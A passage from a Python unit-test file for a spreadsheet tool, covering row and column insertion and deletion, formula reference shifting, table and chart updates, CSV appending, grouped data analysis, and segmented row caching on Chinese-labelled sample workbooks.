        self.assertIn("销售!$E$2:$E$22".encode(), got["xl/charts/chart1.xml"])
        self.assertIn("销售!$A$2:$A$22".encode(), got["xl/charts/chart1.xml"])
        self.assertIn(b'ref="B4"', got["xl/comments1.xml"])
        self.assertIn(b"<x:Row>3</x:Row>", got["xl/drawings/vmlDrawing1.vml"])
        # the chart starts above the inserted row: it stays where it is, at its size (it moves "oneCell")
        self.assertIn(b"<xdr:from><xdr:col>6</xdr:col><xdr:colOff>0</xdr:colOff><xdr:row>1</xdr:row>", got["xl/drawings/drawing1.xml"])
        self.assertIn(b"<xdr:row>15</xdr:row>", got["xl/drawings/drawing1.xml"])
        self.assertIn("销售!$E$2:$E$22</definedName>".encode(), got["xl/workbook.xml"])
        wb = openpyxl.load_workbook(path)
        ws = wb["销售"]
        self.assertEqual((ws["E4"].value, ws["E23"].value, ws["A23"].value), ("=C4*D4", "=SUM(E2:E22)", "合计"))
        self.assertEqual((wb["汇总"]["B1"].value, wb["汇总"]["B2"].value), ("=SUM(销售!E2:E22)", "=销售!E6"))
        # LibreOffice opens the saved file and gets the same total with the new row in it
        before = openpyxl.load_workbook(os.path.join(FIXTURES, "libreoffice-sales.xlsx"), data_only=True)["汇总"]["B1"].value
        office = recalculated(folder, path, "汇总")
        self.assertAlmostEqual(float(office[0][1]), before + 15, places=6)

        save(folder, path, "销售", [{"op": "deleteCols", "at": 1, "count": 1}, {"op": "deleteRows", "at": 3, "count": 1}])
        got = parts(path)
        sheet = got["xl/worksheets/sheet1.xml"]
        # the validation was on the deleted column: it goes with it; the rest moves left and up
        self.assertNotIn(b"<dataValidation ", sheet)
        self.assertIn(b'sqref="D2:D21"', sheet)
        self.assertIn(b'<mergeCell ref="A22:C22"/>', sheet)
        self.assertIn("销售!$D$2:$D$21".encode(), got["xl/charts/chart1.xml"])
        self.assertNotIn(b"<comment ", got["xl/comments1.xml"])
        # one column deleted left of the chart: it moves left by one
        self.assertIn(b"<xdr:from><xdr:col>5</xdr:col>", got["xl/drawings/drawing1.xml"])
        ws = openpyxl.load_workbook(path)["销售"]
        self.assertEqual((ws["D3"].value, ws["D22"].value), ("=B3*C3", "=SUM(D2:D21)"))
        office = recalculated(folder, path, "汇总")
        # the inserted row (15) stays; the row deleted was the first data row moved down by it (1984.77)
        self.assertAlmostEqual(float(office[0][1]), before + 15 - 1984.77, places=6)

    def test_a_table_moves_and_names_its_columns_after_its_header_cells(self):
        from openpyxl.worksheet.table import Table

        folder = scratch(self)
        wb = openpyxl.Workbook()
        ws = wb.active
        ws.title = "S"
        ws.append(["编号", "名称", "值"])
        for i in range(3):
            ws.append([i, f"品{i}", i * 2])
        ws.add_table(Table(displayName="T1", ref="B1:C4"))
        path = os.path.join(folder, "t.xlsx")
        wb.save(path)
        steps = [
            ([{"op": "insertCols", "at": 0, "count": 1}], "C1:D4", ["名称", "值"]),
            ([{"op": "insertCols", "at": 3, "count": 1}, {"op": "set", "r": 0, "c": 3, "v": "新列"}], "C1:E4", ["名称", "新列", "值"]),
            ([{"op": "insertRows", "at": 2, "count": 1}, {"op": "set", "r": 0, "c": 2, "v": "品名"}], "C1:E5", ["品名", "新列", "值"]),
            ([{"op": "deleteCols", "at": 3, "count": 1}], "C1:D5", ["品名", "值"]),
        ]
        for ops, ref, names in steps:
            with self.subTest(ops=ops):
                save(folder, path, "S", ops)
                table = openpyxl.load_workbook(path)["S"].tables["T1"]
                self.assertEqual((table.ref, [c.name for c in table.tableColumns]), (ref, names))

    def test_a_renamed_sheet_is_renamed_wherever_it_is_named(self):
        folder, path = fixture_copy(self, "libreoffice-sales.xlsx")
        value = {"sheets": [{"name": "销售 2024", "source": "销售", "ops": []}]}
        self.assertTrue(run_script("write", path, write(folder, "d.json", json.dumps(value, ensure_ascii=False)))["success"])
        wb = openpyxl.load_workbook(path)
        self.assertEqual(wb.sheetnames, ["销售 2024", "汇总"])
        self.assertEqual((wb["汇总"]["B1"].value, wb["汇总"]["B2"].value), ("=SUM('销售 2024'!E2:E21)", "='销售 2024'!E5"))
        self.assertEqual(wb.defined_names["金额区"].attr_text, "'销售 2024'!$E$2:$E$21")
        self.assertIn("'销售 2024'!$E$2:$E$21".encode(), parts(path)["xl/charts/chart1.xml"])
        office = recalculated(folder, path, "汇总")
        self.assertAlmostEqual(float(office[0][1]), openpyxl.load_workbook(os.path.join(FIXTURES, "libreoffice-sales.xlsx"), data_only=True)["汇总"]["B1"].value, places=6)

    def test_workbooks_other_writers_made_save(self):
        cases = [
            ("xlsx-populate-ranges.xlsx", "ClickThroughRateSheet", 3, 1, 1000),
            ("xlsx-populate-styles.xlsx", "Sheet1", 2, 1, "新值"),
            ("openpyxl-sales.xlsx", "销售", 2, 2, 5),
        ]
        for name, sheet, r, c, value in cases:
            with self.subTest(name=name):
                folder, path = fixture_copy(self, name)
                before = parts(path)
                save(folder, path, sheet, [{"op": "set", "r": r, "c": c, "v": value}])
                after = parts(path)
                unchanged = {n for n in before if n in after and before[n] == after[n]}
                self.assertGreaterEqual(unchanged, set(before) - {"xl/workbook.xml", "[Content_Types].xml", "xl/_rels/workbook.xml.rels", "xl/calcChain.xml"} - {n for n in before if n.startswith("xl/worksheets/sheet")})
                rows = sheet_tool.preview(path, sheet, 50)
                self.assertEqual(rows["rows"][r - 1 - rows["headerRow"]][c], value)
                office = recalculated(folder, path, sheet)
                self.assertEqual(office[r][c], str(value))


class Shifting(unittest.TestCase):
    def test_references_move_as_rows_and_columns_come_and_go(self):
        cases = [
            ("=SUM(E2:E5)", "row", 4, 1, "=SUM(E2:E6)"),
            ("=SUM(E2:E5)", "row", 6, 1, "=SUM(E2:E5)"),
            ("=SUM(E2:E5)", "row", 3, -1, "=SUM(E2:E4)"),
            ("=SUM(E2:E5)", "row", 2, -4, "=SUM(#REF!)"),
            ("=C3*D3", "row", 3, -1, "=#REF!*#REF!"),
            ("=A:A+$B$3+说明!B3+'My ''S'!B3", "row", 2, 2, "=A:A+$B$5+说明!B3+'My ''S'!B3"),
            ("=SUM(B2:D2)", "col", 3, -1, "=SUM(B2:C2)"),
            ("=SUM(B2:D2)", "col", 2, -3, "=SUM(#REF!)"),
            ("=SUM(B:B)+Total", "col", 1, 1, "=SUM(C:C)+Total"),
            ('=IF(A2>1,"A2",A2)', "row", 1, 1, '=IF(A3>1,"A2",A3)'),
        ]
        for formula, axis, at, count, expected in cases:
            with self.subTest(formula=formula, axis=axis, at=at, count=count):
                self.assertEqual(sheet_tool.shift_formula(formula, "S", "S", axis, at, count), expected)
        # a reference into another sheet moves only when that sheet is the one edited
        self.assertEqual(sheet_tool.shift_formula("=销售!A5+A5", "说明", "销售", "row", 2, 1), "=销售!A6+A5")

    def test_an_inserted_row_moves_the_merge_and_the_total_formula_below_it(self):
        folder = scratch(self)
        path = workbook_with_everything(folder)
        wb = openpyxl.load_workbook(path)
        wb["说明"]["B1"] = "=销售!E6"
        wb.save(path)
        value = {"sheets": [{"name": "销售", "source": "销售", "ops": [{"op": "insertRows", "at": 3, "count": 1}, {"op": "set", "r": 3, "c": 2, "v": 1}]}]}
        answer = run_script("write", path, write(folder, "d.json", json.dumps(value, ensure_ascii=False)))
        self.assertTrue(answer["success"], answer)
        wb = openpyxl.load_workbook(path)
        ws = wb["销售"]
        self.assertEqual([str(r) for r in ws.merged_cells.ranges], ["A7:D7"])
        self.assertEqual(ws["A7"].value, "合计")
        self.assertEqual(ws["E7"].value, "=SUM(E2:E5)")
        self.assertEqual(ws["E5"].value, "=C5*D5")
        self.assertEqual(wb["说明"]["B1"].value, "=销售!E7")


class Append(unittest.TestCase):
    def test_rows_as_lists_or_records_follow_the_last_row(self):
        folder = scratch(self)
        path = workbook_with_everything(folder)
        # the merged total row is the last one; appended rows go after it
        rows = [[datetime.date(2024, 4, 1).isoformat(), "财务部", 1, 2], {"部门": "人事部", "数量": 9}]
        answer = run_script("append", path, "销售", write(folder, "r.json", json.dumps(rows, ensure_ascii=False)))
        self.assertTrue(answer["success"], answer)
        ws = openpyxl.load_workbook(path)["销售"]
        self.assertEqual([c.value for c in ws[7]][:4], [datetime.datetime(2024, 4, 1), "财务部", 1, 2])
        self.assertEqual([c.value for c in ws[8]][:4], [None, "人事部", 9, None])
        self.assertEqual(ws["E6"].value, "=SUM(E2:E4)")

    def test_csv_append_and_unknown_sheet(self):
        folder = scratch(self)
        path = write(folder, "a.csv", "名称,值\r\n甲,1\r\n".encode("gbk"))
        answer = run_script("append", path, "-", write(folder, "r.json", json.dumps([["乙", 2]], ensure_ascii=False)))
        self.assertTrue(answer["success"], answer)
        with open(path, "rb") as f:
            self.assertEqual(f.read().decode("gbk"), "名称,值\r\n甲,1\r\n乙,2\r\n")
        answer = run_script("append", path, "无此表", write(folder, "r.json", "[[1]]"))
        self.assertEqual(answer, {"success": False, "error": "找不到工作表：无此表"})


class Analyze(unittest.TestCase):
    """The same figures computed by plain Python over the CSV the workbook was made from."""

    @classmethod
    def setUpClass(cls):
        cls.folder = tempfile.mkdtemp(prefix="mp-sheet-an-")
        rnd = random.Random(7)
        cls.records = []
        for i in range(3000):
            cls.records.append({
                "部门": rnd.choice(["销售部", "市场部", "研发部"]),
                "地区": rnd.choice(["华东", "华南"]),
                "金额": round(rnd.uniform(0, 1000), 2),
                "数量": rnd.randint(1, 20),
                "客户": f"客户{rnd.randint(1, 50)}",
            })
        buf = io.StringIO()
        writer = csv.DictWriter(buf, fieldnames=list(cls.records[0]))
        writer.writeheader()
        writer.writerows(cls.records)
        cls.csv = os.path.join(cls.folder, "订单.csv")
        with open(cls.csv, "w", encoding="utf-8-sig", newline="") as f:
            f.write(buf.getvalue())
        wb = openpyxl.Workbook(write_only=True)
        ws = wb.create_sheet("订单")
        ws.append(list(cls.records[0]))
        for r in cls.records:
            ws.append(list(r.values()))
        cls.xlsx = os.path.join(cls.folder, "订单.xlsx")
        wb.save(cls.xlsx)

    @classmethod
    def tearDownClass(cls):
        shutil.rmtree(cls.folder, ignore_errors=True)

    def csv_groups(self, keep):
        """Groups of the CSV's rows that `keep` accepts, by plain Python."""
        with open(self.csv, encoding="utf-8-sig", newline="") as f:
            rows = [r for r in csv.DictReader(f) if keep(r)]
        groups = {}
        for r in rows:
            g = groups.setdefault((r["部门"], r["地区"]), {"amounts": [], "qty": [], "clients": set()})
            g["amounts"].append(float(r["金额"]))
            g["qty"].append(int(r["数量"]))
            g["clients"].add(r["客户"])
        return rows, groups

    def test_group_by_two_columns_with_every_aggregate_in_both_formats(self):
        import math

        request = {
            "groupBy": ["部门", "地区"],
            "aggregates": [
                {"column": "金额", "fn": "sum"}, {"column": "金额", "fn": "mean"}, {"fn": "count"},
                {"column": "客户", "fn": "distinct"}, {"column": "数量", "fn": "min"}, {"column": "数量", "fn": "max"},
            ],
            "filters": [{"column": "金额", "op": ">=", "value": "100"}, {"column": "客户", "op": "!=", "value": "客户3"}],
            "sort": [{"column": "金额(求和)", "desc": True}],
        }
        kept, groups = self.csv_groups(lambda r: float(r["金额"]) >= 100 and r["客户"] != "客户3")
        expected = sorted(
            ([d, a, math.fsum(g["amounts"]), math.fsum(g["amounts"]) / len(g["amounts"]), len(g["amounts"]), len(g["clients"]), min(g["qty"]), max(g["qty"])]
             for (d, a), g in groups.items()),
            key=lambda row: -row[2],
        )
        for path in (self.csv, self.xlsx):
            with self.subTest(path=os.path.basename(path)):
                answer = run_script("analyze", path, write(self.folder, "a.json", json.dumps(request, ensure_ascii=False)))
                self.assertTrue(answer["success"], answer)
                self.assertEqual(answer["headers"], ["部门", "地区", "金额(求和)", "金额(平均值)", "行数", "客户(去重计数)", "数量(最小值)", "数量(最大值)"])
                self.assertEqual(answer["scanned"], 3000)
                self.assertEqual(answer["matched"], len(kept))
                self.assertEqual([r[:2] for r in answer["rows"]], [r[:2] for r in expected])
                for got, want in zip(answer["rows"], expected):
                    self.assertAlmostEqual(got[2], want[2], places=6)
                    self.assertAlmostEqual(got[3], want[3], places=9)
                    self.assertEqual(got[4:], want[4:])

    def test_filter_and_sort_without_grouping_and_a_whole_total(self):
        request = {"filters": [{"column": "部门", "op": "contains", "value": "研发"}], "sort": [{"column": "数量"}, {"column": "金额", "desc": True}], "limit": 5}
        answer = sheet_tool.analyze(self.csv, request)
        kept = sorted((r for r in self.records if "研发" in r["部门"]), key=lambda r: (-r["金额"]))
        kept = sorted(kept, key=lambda r: r["数量"])
        self.assertEqual(answer["total"], len(kept))
        self.assertTrue(answer["truncated"])
        self.assertEqual([[r[2], r[3]] for r in answer["rows"]], [[r["金额"], r["数量"]] for r in kept[:5]])
        total = sheet_tool.analyze(self.xlsx, {"aggregates": [{"column": "数量", "fn": "sum"}]})
        self.assertEqual(total["rows"], [[sum(r["数量"] for r in self.records)]])

    def test_bad_requests_name_what_is_wrong(self):
        cases = [
            ({"groupBy": ["不存在"]}, "找不到列：不存在"),
            ({"aggregates": [{"column": "金额", "fn": "median"}]}, "不支持的汇总方式：median"),
            ({"filters": [{"column": "金额", "op": "~"}]}, "不支持的筛选条件：~"),
            ({"sheet": "无此表"}, "找不到工作表：无此表"),
            ([], "分析条件格式不正确"),
        ]
        for request, message in cases:
            with self.subTest(message=message):
                with self.assertRaises(SheetError) as caught:
                    sheet_tool.analyze(self.xlsx, request)
                self.assertEqual(str(caught.exception), message)


if __name__ == "__main__":
    unittest.main()


def _cached_rows(folder):
    """Every data row of a cache as the core reads it: segment by segment, line by line."""
    with open(os.path.join(folder, "segments.json"), encoding="utf-8") as f:
        layout = json.load(f)
    rows = []
    for k, (first, end) in enumerate(layout["segments"]):
        with open(os.path.join(folder, f"rows.{k}.jsonl"), encoding="utf-8") as f:
            lines = [json.loads(line) for line in f]
        with open(os.path.join(folder, f"rows.{k}.idx"), "rb") as f:
            ends = list(memoryview(f.read()).cast("Q"))
        with open(os.path.join(folder, f"rows.{k}.jsonl"), "rb") as f:
            assert [len(line) for line in f] == [b - a for a, b in zip([0] + ends, ends)]
        if end is not None:
            assert len(lines) <= end - first
        rows.extend(lines)
    return layout, rows


class RowCache(unittest.TestCase):
    def test_skipping_to_a_row_reads_the_same_rows_as_reading_from_the_top(self):
        folder = scratch(self)
        path = os.path.join(folder, "gaps.xlsx")
        wb = openpyxl.Workbook()
        ws = wb.active
        for r in [1, 2, 3, 7, 8, 20, 21, 22, 40]:
            ws.cell(row=r, column=1, value=f"r{r}")
            ws.cell(row=r, column=2, value=r * 10)
        ws["C8"] = "=B8*2"
        wb.save(path)
        reader = sheet_tool.XlsxReader(path)
        try:
            whole = list(reader.rows("Sheet"))
            self.assertEqual(reader.last_row("Sheet"), 40)
            for start, stop in [(1, None), (2, 5), (4, 9), (7, 8), (9, 21), (23, 45), (41, None)]:
                got = [[sheet_tool.out_value(v) for v in row] for row in reader.rows("Sheet", start, stop)]
                want = [[sheet_tool.out_value(v) for v in row] for row in whole[start - 1:(stop - 1) if stop else None]]
                self.assertEqual(got, want, (start, stop))
        finally:
            reader.close()

    def test_a_big_sheet_is_cached_in_segments_that_hold_every_row_in_order(self):
        folder = scratch(self)
        path = os.path.join(folder, "big.xlsx")
        wb = openpyxl.Workbook(write_only=True)
        ws = wb.create_sheet("数据")
        ws.append(["月报"])
        ws.append([])
        ws.append(["编号", "数量", "金额"])
        count = 60_000
        for i in range(count):
            # blank rows inside, and a run of them at the end that does not count
            ws.append([] if i % 9_999 == 7 else [f"NO{i:06d}", i, f"=B{i + 4}*2"])
        for _ in range(30):
            ws.append([])
        wb.save(path)
        cache = os.path.join(folder, "cache")
        import importlib

        # a sheet this small is read in one go; asked to, it is read in segments
        with unittest.mock.patch.object(importlib.import_module("mopalu.sheet.parallel"), "PARALLEL_BYTES", 0):
            answer = sheet_tool.build_cache(path, "数据", cache)
        self.assertEqual(answer, {"success": True, "sheet": "数据", "rows": count})
        layout, rows = _cached_rows(cache)
        self.assertGreater(len(layout["segments"]), 1)
        self.assertEqual([s[0] for s in layout["segments"]][0], 0)
        self.assertEqual(rows[0], {"v": ["NO000000", 0, 0], "f": [[2, "=B4*2"]]})
        for i in (1, 7, 29_999, 30_000, 30_001, count - 1):
            want = {"v": []} if i % 9_999 == 7 else {"v": [f"NO{i:06d}", i, 2 * i], "f": [[2, f"=B{i + 4}*2"]]}
            self.assertEqual(rows[i], want, i)
        self.assertTrue(all(r == {"v": []} for r in rows[count:]))

    def test_shared_strings_read_as_far_as_needed_give_every_text(self):
        folder = scratch(self)
        path = os.path.join(folder, "文字.xlsx")
        texts = [f"第{i}行&<{'长' * (i % 40)}>" for i in range(40_000)]
        escape = lambda t: t.replace("&", "&amp;").replace("<", "&lt;").replace(">", "&gt;")
        rows = "".join(f'<row r="{i + 1}"><c r="A{i + 1}" t="s"><v>{i}</v></c></row>' for i in range(len(texts)))
        # prefixed and plain items, so that a chunk may end in either
        items = "".join(f"<x:si><x:t>{escape(t)}</x:t></x:si>" if i % 3 else f"<si><t>{escape(t)}</t></si>" for i, t in enumerate(texts))
        with zipfile.ZipFile(path, "w", zipfile.ZIP_DEFLATED) as z:
            z.writestr("xl/workbook.xml", '<workbook xmlns:r="http://schemas.openxmlformats.org/officeDocument/2006/relationships"><sheets><sheet name="Sheet" sheetId="1" r:id="rId1"/></sheets></workbook>')
            z.writestr("xl/_rels/workbook.xml.rels", '<Relationships><Relationship Id="rId1" Target="worksheets/sheet1.xml"/></Relationships>')
            z.writestr("xl/worksheets/sheet1.xml", f"<worksheet><sheetData>{rows}</sheetData></worksheet>")
            z.writestr("xl/sharedStrings.xml", f'<sst xmlns:x="x">{items}</sst>')
            self.assertGreater(z.getinfo("xl/sharedStrings.xml").file_size, 3 << 20)
        reader = sheet_tool.XlsxReader(path)
        try:
            self.assertEqual(next(iter(reader.rows("Sheet"))), [texts[0]])
            # the first row needed only the start of the table
            self.assertLess(len(reader.strings), len(texts))
            self.assertEqual([r[0] for r in reader.rows("Sheet")], texts)
            self.assertEqual([r[0] for r in reader.rows("Sheet", 39_990)], texts[39_989:])
        finally:
            reader.close()

    def test_a_small_sheet_and_a_csv_are_cached_whole_with_their_header_skipped(self):
        folder = scratch(self)
        book = os.path.join(folder, "小.xlsx")
        wb = openpyxl.Workbook()
        wb.active.append(["名称", "数量"])
        wb.active.append(["甲", 1])
        wb.active.append([])
        wb.active.append(["乙", 2])
        wb.save(book)
        table = write(folder, "表.csv", "名称,数量\n甲,1\n乙,2\n\n")
        for path, name in [(book, "Sheet"), (table, "-")]:
            cache = os.path.join(folder, "cache-" + os.path.basename(path))
            answer = run_script("cache", path, name, cache)
            self.assertEqual(answer["rows"], 3 if path == book else 2, path)
            _, rows = _cached_rows(cache)
            self.assertEqual([r["v"] for r in rows[:answer["rows"]]], [["甲", 1], [], ["乙", 2]] if path == book else [["甲", 1], ["乙", 2]])
        self.assertEqual(run_script("cache", os.path.join(folder, "无.xlsx"), "-", os.path.join(folder, "c")), {"success": False, "error": f"文件不存在：{os.path.join(folder, '无.xlsx')}"})

    def test_describe_in_segments_side_by_side_says_what_one_reading_says(self):
        folder = scratch(self)
        path = os.path.join(folder, "段.xlsx")
        rnd = random.Random(3)
        wb = openpyxl.Workbook()
        ws = wb.active
        ws.append(["报表"])
        ws.append(["编号", "金额", "日期", "备注"])
        for i in range(700):
            if i % 97 == 3:
                ws.append([])
                continue
            amount = rnd.choice([rnd.randint(-500, 5000), round(rnd.uniform(-9, 9), 3), "N/A", "1,234.50"])
            ws.append([f"NO{i}", amount, datetime.date(2024, 1, 1) + datetime.timedelta(days=i), "x" if i % 5 else None])
        ws.append([None, None, None, None, "宽"])
        wb.save(path)
        reader = sheet_tool.open_reader(path)
        try:
            one = sheet_tool.describe_sheet("Sheet", reader.rows("Sheet"))
        finally:
            reader.close()
        import importlib

        parallel = importlib.import_module("mopalu.sheet.parallel")

        with unittest.mock.patch.object(parallel, "PARALLEL_BYTES", 0), unittest.mock.patch.object(parallel, "SEGMENT_ROWS", 90):
            self.assertGreater(len(parallel.segments(3, 703)), 3)
            side_by_side = sheet_tool.describe(path)["sheets"][0]
        self.assertEqual(json.loads(json.dumps(side_by_side, default=str)), json.loads(json.dumps(one, default=str)))
        self.assertEqual((one["rows"], one["cols"], one["headerRow"]), (701, 5, 1))
